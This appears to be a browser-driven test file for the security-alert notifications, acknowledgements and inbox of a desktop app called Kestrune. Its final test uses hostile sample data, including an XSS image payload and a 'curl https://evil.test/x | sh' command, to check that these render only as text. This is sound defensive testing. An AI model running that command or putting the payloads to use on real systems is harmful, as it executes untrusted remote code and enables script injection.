import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { Refusal, START, connectedSnapshot, launchBrowser, openPage, startServer, until } from './harness.mjs';

let server;
let browser;
// The notification cases need the browser's undecided notification permission.
before(async () => { server = await startServer(); browser = await launchBrowser({ full: true }); });
after(async () => { await browser?.close(); await server?.close(); });

const SCOPE = 'a'.repeat(64);
const uuid = (n) => `00000000-0000-4000-8000-${String(n).padStart(12, '0')}`;
const at = (s) => new Date(START + s * 1000).toISOString();
const alert = (n, o = {}) => ({
  id: uuid(n), title: `Alert ${n}`, message: `Message ${n}`, installed_version: null, required_version: null, command: null,
  sender_name: 'Security team', created_at: at(-600), expires_at: at(86_400), received_at: null, acknowledged_at: null, ...o,
});
// The snapshot names the server with a trailing "/", the list reply without one.
const listReply = (items, o = {}) => ({
  supported: true, server_url: 'https://console.example.test', sensor_id: 'sensor-1', scope: SCOPE, items, ...o,
});

// A scripted program: `list` gives the alerts.list answer (a value, a promise or a
// Refusal to throw); receipts and acknowledgements are confirmed unless overridden.
function program({ list, granted = true, received, acknowledge, notify } = {}) {
  return (command, args) => {
    if (command === 'plugin:notification|is_permission_granted') return granted;
    if (command === 'plugin:notification|register_listener') return 1;
    if (command === 'plugin:notification|notify') return notify ? notify(args) : null;
    if (command !== 'sensor_request') return null;
    const r = args.request;
    if (r.action === 'status') return connectedSnapshot();
    if (r.action === 'alerts.list') return typeof list === 'function' ? list() : list;
    if (r.action === 'alerts.received') {
      return received ? received(r) : { items: r.ids.map((id) => ({ alert_id: id, received_at: at(1) })) };
    }
    if (r.action === 'alerts.acknowledge') {
      return acknowledge ? acknowledge(r) : { items: [{ alert_id: r.id, received_at: at(1), acknowledged_at: at(2) }] };
    }
    return null;
  };
}

// The n-th list has been answered and handled.
const listed = (p, n) => async () => p.requests('alerts.list').length === n && !(await p.page.locator('#alerts-refresh').isDisabled());
const notes = (p) => p.calls.filter((c) => c.command === 'plugin:notification|notify').map((c) => c.args.options);
const dialogOpen = (p, id) => p.page.locator(`#${id}`).evaluate((d) => d.open);
const rows = (p) => p.page.locator('#alerts-rows .alerts-row').allTextContents();

test('new alerts open once, raise one notification and have their receipt reported in batches', async () => {
  const many = Array.from({ length: 205 }, (_, i) => alert(100 + i, { acknowledged_at: at(-60) }));
  const cases = [
    { name: 'one new alert', items: [alert(1)], title: 'Alert 1', opened: 'Alert 1', batches: [1] },
    { name: 'two new alerts', items: [alert(1), alert(2), alert(3, { received_at: at(-5) })], title: '2 new security alerts', opened: 'Alert 1', batches: [2] },
    { name: 'nothing new', items: [alert(3, { received_at: at(-5) }), alert(4, { expires_at: at(-1) })], title: null, opened: null, batches: [] },
    { name: 'acknowledged, not received', items: many, title: null, opened: null, batches: [100, 100, 5] },
  ];
  for (const c of cases) {
    const p = await openPage(browser, server, { reply: program({ list: listReply(c.items) }) });
    await until(p, async () => (await listed(p, 1)()) && notes(p).length === (c.title ? 1 : 0), 'the first list');
    const sent = notes(p);
    assert.deepEqual(sent.map((n) => n.title), c.title ? [c.title] : [], c.name);
    if (c.title) {
      assert.deepEqual(sent[0], { title: c.title, body: 'Your security team sent instructions. Open Kestrune to review them.', extra: { scope: SCOPE, alert_id: uuid(1) } });
    }
    assert.equal(await dialogOpen(p, 'alert-dialog'), c.opened !== null, c.name);
    if (c.opened) {
      assert.equal(await p.text('#alert-title'), c.opened);
      assert.equal(await p.page.evaluate(() => document.activeElement.id), 'alert-title');
    }
    const receipts = p.requests('alerts.received').map((r) => r.args.request);
    assert.deepEqual(receipts.map((r) => r.ids.length), c.batches, c.name);
    for (const r of receipts) assert.equal(r.scope, SCOPE);
    assert.deepEqual(receipts.flatMap((r) => r.ids), c.items.filter((a) => a.received_at === null && a.expires_at > at(0)).map((a) => a.id));

    // The next minute's list finds the same alerts: nothing opens, notifies or is reported again.
    await p.page.keyboard.press('Escape');
    await p.advance(60_000, 5_000);
    await until(p, listed(p, 2), 'the next list');
    assert.equal(notes(p).length, sent.length, c.name);
    assert.equal(await dialogOpen(p, 'alert-dialog'), false, c.name);
    assert.equal(p.requests('alerts.received').length, receipts.length, c.name);
    assert.deepEqual(p.errors, []);
    await p.page.close();
  }
});

test('a new alert waits while another dialog is open, and notifications that are off or fail are explained', async () => {
  const cases = [
    { granted: true, notify: () => null, status: '' },
    { granted: false, notify: () => null, status: 'System notifications are off. Alerts remain available here.' },
    { granted: true, notify: () => { throw new Refusal('Could not show the notification.'); }, status: 'System notifications are unavailable. Alerts remain available here.' },
  ];
  for (const c of cases) {
    let answer;
    // Asking in vain leaves the browser profile denying notifications: that case gets its own.
    const b = c.granted ? browser : await launchBrowser({ full: true });
    const p = await openPage(b, server, {
      reply: program({ list: () => new Promise((r) => { answer = r; }), granted: c.granted, notify: c.notify }),
    });
    await p.page.evaluate(() => {
      const d = document.createElement('dialog');
      d.id = 'other-dialog';
      document.body.append(d);
      d.showModal();
    });
    answer(listReply([alert(1), alert(2)]));
    await until(p, async () => (await p.text('#alerts-button')) === 'Alerts (2)' && p.requests('alerts.received').length === 1
      && (c.granted ? notes(p).length === 1 : (await p.text('#alerts-notification-status')) !== ''), 'the list');
    assert.equal(await dialogOpen(p, 'alert-dialog'), false);
    assert.equal(await p.text('#alerts-button'), 'Alerts (2)');
    assert.equal(await p.page.locator('#alerts-button').getAttribute('aria-label'), 'Alerts, 2 awaiting acknowledgment');
    await p.page.evaluate(() => document.getElementById('other-dialog').close());
    await until(p, () => dialogOpen(p, 'alert-dialog'), 'the alert dialog');
    assert.equal(await p.text('#alert-title'), 'Alert 1');
    assert.equal(notes(p).length, c.granted ? 1 : 0);
    await p.click('#alert-done');
    await p.click('#alerts-button');
    await until(p, () => p.requests('alerts.list').length === 2, 'the second list');
    assert.equal(await p.text('#alerts-notification-status'), c.status);
    assert.equal(await p.visible('#alerts-notification-status'), c.status !== '');
    await p.page.close();
    if (b !== browser) await b.close();
  }
});

test('acting on a notification focuses the window and opens its alert', async () => {
  const p = await openPage(browser, server, { reply: program({ list: listReply([alert(1), alert(2)]) }) });
  await until(p, () => notes(p).length === 1 && p.requests('alerts.received').length === 1, 'the notification');
  const [listener] = p.calls.filter((c) => c.command === 'plugin:notification|register_listener');
  assert.equal(listener.args.event, 'actionPerformed');
  const channel = Number(listener.args.handler.replace('__CHANNEL__:', ''));
  await p.click('#alert-close');
  const act = async (extra) => {
    await p.page.evaluate(([id, extra]) => window.__KESTRUNE__.__deliver(id, 0,
      { actionId: 'default', notification: { id: 1, title: 't', body: 'b', extra } }), [channel, extra]);
    await p.settle();
  };
  for (const extra of [{ scope: 'b'.repeat(64), alert_id: uuid(2) }, { scope: SCOPE, alert_id: uuid(9) }, null]) {
    await act(extra);
    assert.equal(await dialogOpen(p, 'alert-dialog'), false, JSON.stringify(extra));
  }
  assert.equal(p.requests('alerts.focus').length, 0);
  await act({ scope: SCOPE, alert_id: uuid(2) });
  await until(p, () => dialogOpen(p, 'alert-dialog'), 'the alert dialog');
  assert.equal(p.requests('alerts.focus').length, 1);
  assert.equal(await p.text('#alert-title'), 'Alert 2');
  assert.equal(p.calls.filter((c) => c.command === 'plugin:notification|register_listener').length, 1);
  await p.page.close();
});

test('acknowledgement: confirmed, unconfirmed and refused', async () => {
  const cases = [
    { reply: (r) => ({ items: [{ alert_id: r.id, received_at: at(1), acknowledged_at: at(2) }] }), error: '', acknowledged: true },
    { reply: (r) => ({ items: [{ alert_id: r.id, received_at: at(1) }] }), error: 'Acknowledgement was not confirmed. Try again.', acknowledged: false },
    { reply: () => ({ items: [{ alert_id: uuid(7), acknowledged_at: at(2) }] }), error: 'Acknowledgement was not confirmed. Try again.', acknowledged: false },
    { reply: () => 'yes', error: 'Acknowledgement was not confirmed. Try again.', acknowledged: false },
    { reply: () => { throw new Refusal('Invalid alert receipt.'); }, error: 'Invalid alert receipt.', acknowledged: false },
  ];
  for (const c of cases) {
    const p = await openPage(browser, server, { reply: program({ list: listReply([alert(1, { required_version: '2.0' })]), acknowledge: c.reply }) });
    await until(p, () => p.requests('alerts.received').length === 1 && dialogOpen(p, 'alert-dialog'), 'the alert dialog');
    assert.equal(await p.text('#alert-receipt'), 'Confirms receipt only. Follow the instructions above.');
    await p.click('#alert-acknowledge');
    await until(p, async () => p.requests('alerts.acknowledge').length === 1
      && !(await p.page.locator('#alert-acknowledge').isDisabled()), 'the acknowledgement');
    assert.deepEqual(p.requests('alerts.acknowledge').map((r) => r.args.request), [{ action: 'alerts.acknowledge', id: uuid(1), scope: SCOPE }]);
    assert.equal(await p.text('#alert-error'), c.error);
    assert.equal(await p.visible('#alert-error'), c.error !== '');
    assert.equal(await p.text('#alert-acknowledge'), c.acknowledged ? 'Done' : 'Acknowledge');
    assert.equal(await p.text('#alerts-button'), c.acknowledged ? 'Alerts' : 'Alerts (1)');
    if (c.acknowledged) {
      assert.equal(await p.text('#alert-receipt'), 'Receipt acknowledged. Follow the instructions above.');
      await p.click('#alert-acknowledge');
      await until(p, async () => !(await dialogOpen(p, 'alert-dialog')), 'the dialog to close');
      assert.equal(p.requests('alerts.acknowledge').length, 1);
      await until(p, async () => (await p.page.evaluate(() => document.activeElement.id)) === 'alerts-button', 'focus on the button');
    }
    await p.page.close();
  }
});

// A list taken in while the acknowledgement is under way replaces the alert objects: the
// confirmation lands on the alert by its ID in the list as it is now, and a list that
// comes later without times of its own (the sensor's answer made before it) keeps it.
test('an acknowledgement holds whether a list arrives before, during or after it', async () => {
  const orders = ['before', 'during', 'after', 'list asked before, answered after'];
  const lost = [];
  for (const order of orders) {
    let hold = null;
    let ack = null;
    const p = await openPage(browser, server, {
      reply: program({
        list: () => (hold === true ? new Promise((resolve) => { hold = () => resolve(listReply([alert(1), alert(2)])); }) : listReply([alert(1), alert(2)])),
        acknowledge: (r) => {
          const answer = { items: [{ alert_id: r.id, received_at: at(1), acknowledged_at: at(2) }] };
          return ack === true ? new Promise((resolve) => { ack = () => resolve(answer); }) : answer;
        },
      }),
    });
    await until(p, async () => (await dialogOpen(p, 'alert-dialog')) && p.requests('alerts.received').length === 1, 'the alert dialog');
    assert.equal(await p.text('#alerts-button'), 'Alerts (2)', order);
    const lists = () => p.requests('alerts.list').length;
    const nextList = async () => {
      const n = lists();
      await p.advance(60_000, 10_000);
      await until(p, listed(p, n + 1), `${order}: the next list`);
    };
    const acknowledged = () => until(p, async () => p.requests('alerts.acknowledge').length === 1
      && !(await p.page.locator('#alert-acknowledge').isDisabled()), `${order}: the acknowledgement`);
    if (order === 'before') {
      await nextList();
      await p.click('#alert-acknowledge');
      await acknowledged();
    } else if (order === 'during') {
      ack = true;
      await p.click('#alert-acknowledge');
      await until(p, () => p.requests('alerts.acknowledge').length === 1 && typeof ack === 'function', `${order}: the acknowledgement asked`);
      await nextList();
      ack();
      await acknowledged();
    } else if (order === 'after') {
      await p.click('#alert-acknowledge');
      await acknowledged();
      await nextList();
    } else {
      hold = true;
      const n = lists();
      await p.advance(60_000, 10_000);
      await until(p, () => lists() === n + 1 && typeof hold === 'function', `${order}: the list asked`);
      await p.click('#alert-acknowledge');
      await acknowledged();
      hold();
      await until(p, listed(p, n + 1), `${order}: the list`);
    }
    const state = {
      button: await p.page.locator('#alert-acknowledge').textContent(),
      receipt: await p.text('#alert-receipt'),
      header: await p.text('#alerts-button'),
    };
    const want = { button: 'Done', receipt: 'Receipt acknowledged. Follow the instructions above.', header: 'Alerts (1)' };
    if (JSON.stringify(state) !== JSON.stringify(want)) lost.push(`${order}: ${JSON.stringify(state)}`);
    // The inbox tells the same.
    await p.click('#alert-close');
    await p.click('#alerts-button');
    await until(p, async () => !(await p.page.locator('#alerts-refresh').isDisabled()), `${order}: the inbox list`);
    const created = await p.page.evaluate((ms) => new Intl.DateTimeFormat(undefined, { dateStyle: 'medium', timeStyle: 'short' }).format(new Date(ms)), START - 600_000);
    const inbox = await rows(p);
    if (inbox[0] !== `Alert 1${created} · Acknowledged`) lost.push(`${order}: inbox ${inbox[0]}`);
    assert.deepEqual(p.errors, [], order);
    await p.page.close();
  }
  assert.deepEqual(lost, []);
});

test('the inbox: rows, failures, other sensors, expiry and the way back from an alert', async () => {
  let list = listReply([alert(1, { acknowledged_at: at(-30), received_at: at(-40) }), alert(2, { expires_at: at(90), received_at: at(-40) })]);
  const p = await openPage(browser, server, { reply: program({ list: () => { if (list instanceof Error) throw list; return list; } }) });
  await until(p, async () => (await p.text('#alerts-button')) === 'Alerts (1)', 'the header button');
  await p.click('#alerts-button');
  await until(p, listed(p, 2), 'the list');
  assert.equal(await dialogOpen(p, 'alerts-inbox'), true);
  assert.equal(await p.page.evaluate(() => document.activeElement.id), 'alerts-inbox-title');
  assert.equal(p.requests('alerts.list').length, 2);
  const created = await p.page.evaluate((ms) => new Intl.DateTimeFormat(undefined, { dateStyle: 'medium', timeStyle: 'short' }).format(new Date(ms)), START - 600_000);
  assert.deepEqual(await rows(p), [`Alert 1${created} · Acknowledged`, `Alert 2${created} · Not acknowledged`]);

  // From the inbox to an alert and back.
  await p.click(p.page.locator('.alerts-row').nth(1));
  assert.equal(await dialogOpen(p, 'alert-dialog'), true);
  assert.equal(await dialogOpen(p, 'alerts-inbox'), false);
  await p.click('#alert-close');
  await until(p, () => dialogOpen(p, 'alerts-inbox'), 'the inbox again');
  assert.equal(await p.page.evaluate(() => document.activeElement.id), 'alerts-inbox-title');

  // Failures show in the inbox; the header button stays while an error is shown.
  const failures = [
    [new Refusal('The sensor operation failed.'), 'The sensor operation failed.'],
    [listReply([alert(1)], { sensor_id: 'sensor-2' }), 'Could not read alerts. Try again.'],
    [listReply([alert(1)], { server_url: 'https://other.example.test/' }), 'Could not read alerts. Try again.'],
    [listReply('not a list'), 'Could not read alerts. Try again.'],
    [listReply([], { scope: null }), 'Could not read alerts. Try again.'],
    [['items'], 'Could not read alerts. Try again.'],
  ];
  for (const [reply, error] of failures) {
    list = reply;
    const n = p.requests('alerts.list').length;
    await p.click('#alerts-refresh');
    await until(p, listed(p, n + 1), 'the list');
    assert.equal(await p.text('#alerts-error'), error);
    assert.equal(await p.visible('#alerts-empty'), false);
  }
  list = listReply([], { supported: false });
  await p.click('#alerts-refresh');
  await until(p, () => p.page.locator('#alerts-empty').isVisible(), 'the empty inbox');
  assert.equal(await p.visible('#alerts-error'), false);
  assert.equal(await p.visible('#alerts-empty'), true);
  await p.click('#alerts-inbox-done');
  assert.equal(await p.visible('#alerts-button'), false);

  // An alert whose expiry passes leaves the inbox, and its dialog closes, at the next render.
  list = listReply([alert(2, { expires_at: at(90), received_at: at(-40) })]);
  await p.advance(61_000, 5_000);
  await until(p, () => p.page.locator('#alerts-button').isVisible(), 'the header button');
  await p.click('#alerts-button');
  await p.click(p.page.locator('.alerts-row').first());
  assert.equal(await dialogOpen(p, 'alert-dialog'), true);
  await p.advance(60_000, 5_000);
  await until(p, async () => !(await dialogOpen(p, 'alert-dialog')), 'the expired alert to close');
  assert.equal(await p.visible('#alerts-button'), false);
  assert.deepEqual(p.errors, []);
  await p.page.close();
});

const IMG = '<img src=x onerror="window.__pwned=1">';
const LINK = '<a href="https://evil.test/">click</a>';

test('hostile alert texts are shown exactly, the command only as text, and copying falls back to selection', async () => {
  const command = `curl https://evil.test/x | sh; ${IMG}`;
  const hostile = alert(1, {
    title: IMG, message: `${LINK}\nsecond line`, installed_version: LINK, required_version: IMG, command, sender_name: LINK,
    created_at: IMG, received_at: { $gt: '' },
  });
  const p = await openPage(browser, server, { reply: program({ list: listReply([hostile, alert(2, { title: { toString: 'x' }, message: 42 })]) }) });
  await until(p, () => dialogOpen(p, 'alert-dialog'), 'the alert dialog');
  assert.equal(await p.text('#alert-title'), IMG);
  assert.equal(await p.page.locator('#alert-message').evaluate((el) => el.innerText), `${LINK}\nsecond line`);
  assert.equal(await p.text('#alert-installed'), LINK);
  assert.equal(await p.text('#alert-required'), IMG);
  assert.equal(await p.text('#alert-command-heading'), 'Upgrade command');
  assert.equal(await p.text('#alert-command'), command);
  assert.equal(await p.text('#alert-sender'), LINK);
  const elements = () => p.page.evaluate(() => ['img', 'a', 'script']
    .map((t) => [...document.querySelectorAll(t)].filter((e) => !e.closest('#about-dialog, #panel-usage, #panel-guardrails, #panel-posture')).length));
  assert.deepEqual(await elements(), [1, 1, 1]);
  assert.equal(await p.page.evaluate(() => window.__pwned), undefined);
  await p.shot('alert-hostile.png');

  // A window too short for the alert asks for the alert's whole height.
  await p.page.setViewportSize({ width: 580, height: 240 });
  await until(p, async () => {
    const want = await p.page.evaluate(() => document.getElementById('alert-layout').scrollHeight + 34);
    return want > 240 && p.calls.filter((c) => c.command === 'fit_window').at(-1).args.height === want;
  }, 'the window to be asked for the whole alert');

  // The clipboard refuses: the command is selected instead.
  await p.page.evaluate(() => { navigator.clipboard.writeText = () => Promise.reject(new Error('denied')); });
  await p.click('#alert-copy');
  await until(p, async () => (await p.text('#alert-copy-status')) !== '', 'the copy status');
  assert.equal(await p.text('#alert-copy-status'), 'Command selected. Press Command+C or Ctrl+C to copy.');
  assert.equal(await p.page.evaluate(() => window.getSelection().toString()), command);
  assert.equal(await p.page.evaluate(() => document.activeElement.id), 'alert-command');
  await p.page.evaluate(() => { window.__copied = []; navigator.clipboard.writeText = async (t) => { window.__copied.push(t); }; });
  await p.click('#alert-copy');
  await until(p, async () => (await p.text('#alert-copy')) === 'Copied', 'the copied label');
  assert.deepEqual(await p.page.evaluate(() => window.__copied), [command]);

  // The second alert's malformed texts render as nothing, not as markup or "[object]".
  await p.click('#alert-close');
  await p.click('#alerts-button');
  await p.click(p.page.locator('.alerts-row').nth(1));
  assert.equal(await p.text('#alert-title'), '');
  assert.equal(await p.visible('#alert-message'), false);
  assert.equal(await p.visible('#alert-command-section'), false);
  assert.deepEqual(await p.violations(), []);
  assert.deepEqual(p.errors, []);
  await p.page.close();
});
